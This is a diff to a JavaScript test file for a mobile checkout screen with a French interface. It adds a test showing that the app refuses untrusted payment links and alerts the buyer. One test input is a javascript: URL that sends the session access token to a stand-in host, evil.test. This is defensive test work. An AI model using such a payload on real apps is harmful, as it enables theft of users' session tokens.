@@ -59,7 +59,7 @@ describe('checkout', () => {
     mockRouter.replace.mockImplementation(() => steps.push('replace'));
     checkout.mockResolvedValue({
       order_id: 42,
-      payment_url: 'http://pay/42',
+      payment_url: 'http://127.0.0.1:8787/dev/pay/42?t=a',
       payment_note: 'Réf & code 7',
     });
 
@@ -85,7 +85,7 @@ describe('checkout', () => {
     await act(async () => closeBrowser());
     await waitFor(() => expect(mockRouter.replace).toHaveBeenCalled());
     expect(steps).toEqual([
-      'open http://pay/42',
+      'open http://127.0.0.1:8787/dev/pay/42?t=a',
       'cart cached: false',
       'orders invalidated: true',
       'browser closed',
@@ -117,6 +117,22 @@ describe('checkout', () => {
     );
     expect(opener).not.toHaveBeenCalled();
     expect(checkout.mock.calls[0][0]).not.toHaveProperty('first_name');
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.test/?"+sessionStorage.velkoro_access_token)',
+    'https://evil.test/pay/42',
+    'wave://pay/42',
+  ])('opens no payment link it does not trust (%s), says so, and shows the order', async (url) => {
+    checkout.mockResolvedValue({ order_id: 42, payment_url: url });
+    await renderWithQuery(<CheckoutScreen />);
+    await screen.findByText('Total à payer');
+    await fireEvent.changeText(screen.getByLabelText('Adresse de livraison'), 'Plateau');
+    await fireEvent.press(confirmButton());
+    await waitFor(() => expect(mockRouter.replace).toHaveBeenCalled());
+    expect(opener).not.toHaveBeenCalled();
+    expect(lastAlert()?.title).toBe('Lien de paiement refusé');
+    expect(mockRouter.replace.mock.calls[0][0]).toMatchObject({ params: { id: '42' } });
   });
 
   it('keeps the form and the cart on a refusal, and lets the buyer try again', async () => {
